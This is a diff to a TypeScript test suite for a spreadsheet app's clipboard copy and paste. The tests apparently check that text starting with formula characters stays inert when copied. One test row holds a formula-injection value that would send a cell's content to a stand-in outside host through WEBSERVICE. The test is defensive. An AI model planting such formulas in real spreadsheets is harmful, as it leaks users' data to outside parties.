@@ -20,6 +20,7 @@ import type { CellPosition } from "#bridge/shared/office/formula/addresses.ts";
 import { textsOf } from "#bridge/shared/office/test-support/sheets.ts";
 import { setUserCountry, userForms } from "#bridge/shared/office/local-forms.ts";
 import { undo } from "../history.ts";
+import { parseTsv } from "./clipboard.ts";
 import { SpreadsheetSession } from "./session.ts";
 
 const formula = "Costs[[#This Row],[Price]]*2";
@@ -191,6 +192,7 @@ test.each([
   [`'=WEBSERVICE("a.md/?"&B1)`, `"'=WEBSERVICE(""a.md/?""&B1)"`],
   ["'+SUM(B1)", "'+SUM(B1)"],
   ["+27 (0)82 555 0101", "+27 (0)82 555 0101"],
+  ["- egg(s) and milk", "- egg(s) and milk"],
   ["=1+1", "2"],
 ])("%s is no formula in the program into which it is copied: %s", (typed, copied) => {
   const writeText = vi.fn<(text: string) => Promise<void>>(async () => {});
@@ -200,6 +202,10 @@ test.each([
   session.setText({ row: 0, col: 0 }, typed);
   copy(session);
   expect(writeText).toHaveBeenCalledWith(copied);
+  // As in another window.
+  const value = session.values[0]?.[0];
+  session.setText({ row: 0, col: 0 }, parseTsv(copied)[0]?.[0] ?? "");
+  expect(session.values[0]?.[0]).toBe(value);
 });
 
 test("an amount is copied so that each program in the country reads it", () => {
